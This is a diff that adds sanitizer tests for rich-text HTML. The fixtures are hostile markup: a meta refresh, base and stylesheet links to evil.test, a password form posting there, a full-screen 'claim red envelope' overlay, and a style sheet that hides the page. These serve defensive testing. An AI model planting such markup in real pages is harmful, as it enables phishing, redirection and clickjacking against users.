@@ -73,6 +73,43 @@ describe('picture', () => {
   });
 });
 
+describe('what may reach the page around a rich text', () => {
+  // Each case: the markup, what the service's text keeps, what a user's text keeps.
+  it.each([
+    ['a style sheet', '<style>body{display:none}</style><p>正文</p>', '<p>正文</p>', '<p>正文</p>'],
+    ['a style sheet inside svg', '<svg><style>*{opacity:0}</style></svg>', '<svg></svg>', '<svg></svg>'],
+    [
+      'a linked sheet, a meta refresh and a base',
+      '<link rel="stylesheet" href="http://evil.test/a.css"><meta http-equiv="refresh" content="0;url=http://evil.test"><base href="http://evil.test/"><p>x</p>',
+      '<p>x</p>',
+      '<p>x</p>',
+    ],
+    [
+      'a form with its fields',
+      '<form action="http://evil.test"><input name="pwd"><textarea>t</textarea><select><option>o</option></select><button>领取</button></form>',
+      'to领取',
+      'to领取',
+    ],
+    [
+      'a fixed box with inline style',
+      '<div style="position:fixed;inset:0;z-index:9999">点此领取红包</div>',
+      '<div style="position:fixed;inset:0;z-index:9999">点此领取红包</div>',
+      '<div>点此领取红包</div>',
+    ],
+    [
+      'styled words',
+      '<p><span style="color:red">红</span>字</p>',
+      '<p><span style="color:red">红</span>字</p>',
+      '<p><span>红</span>字</p>',
+    ],
+  ])('%s', (_, markup, service, user) => {
+    const { rich } = richText();
+    expect(rich.picture(markup)).toBe(service);
+    expect(rich.sanitized(markup)).toBe(service);
+    expect(rich.picture(markup, 'user')).toBe(user);
+  });
+});
+
 describe('sanitized', () => {
   it('drops what would run and leaves every picture where the service put it', () => {
     const { rich } = richText();
